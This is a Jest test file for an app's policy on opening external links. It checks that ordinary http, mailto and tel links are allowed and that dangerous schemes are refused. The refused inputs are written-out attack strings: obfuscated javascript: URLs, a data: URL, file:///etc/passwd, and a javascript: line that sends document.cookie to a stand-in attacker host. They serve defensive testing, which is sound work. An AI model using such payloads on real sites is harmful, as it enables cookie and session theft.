import { logger } from "@/app/utils/logger"
import { checkExternalURL, guardOpener } from "./externalURLPolicy"

describe("links opened outside the app", () => {
  test.each([
    ["https://www.example.com/a?b=c", "https://www.example.com/a?b=c"],
    ["HTTP://www.example.com", "HTTP://www.example.com"],
    ["mailto:support@example.com", "mailto:support@example.com"],
    ["tel:+15550100", "tel:+15550100"],
    [" https://www.example.com/\n", "https://www.example.com/"],
  ])("open %j", (url, opened) => {
    expect(checkExternalURL(url)).toEqual({ allowed: true, url: opened })
  })

  test.each([
    ["javascript:alert(1)", "javascript"],
    ["JaVaScRiPt:alert(1)", "javascript"],
    ["\u0000 javascript:alert(1)", "javascript"],
    ["java\tscript:alert(1)", "javascript"],
    ["data:text/html;base64,PHNjcmlwdD4=", "data"],
    ["file:///etc/passwd", "file"],
    ["intent://scan/#Intent;scheme=zxing;end", "intent"],
    ["velto://artwork/abc", "velto"],
    ["sms:+15550100", "sms"],
    ["/artwork/abc", null],
    ["//evil.example.net/x", null],
  ])("refuse %j", (url, scheme) => {
    expect(checkExternalURL(url)).toEqual({ allowed: false, scheme })
  })

  test("a refused link is logged by its scheme only and never reaches the system", () => {
    const warn = jest.spyOn(logger, "warn").mockImplementation(() => undefined)
    const system = jest.fn()
    const open = guardOpener(system)

    expect(open("javascript:fetch('https://evil.example.net/?c='+document.cookie)")).toBe(false)
    expect(system).not.toHaveBeenCalled()
    expect(warn).toHaveBeenCalledWith("Refused to open a link outside the app", {
      scheme: "javascript",
    })

    expect(open(" https://www.example.com/x")).toBe(true)
    expect(system).toHaveBeenCalledWith("https://www.example.com/x")
  })
})
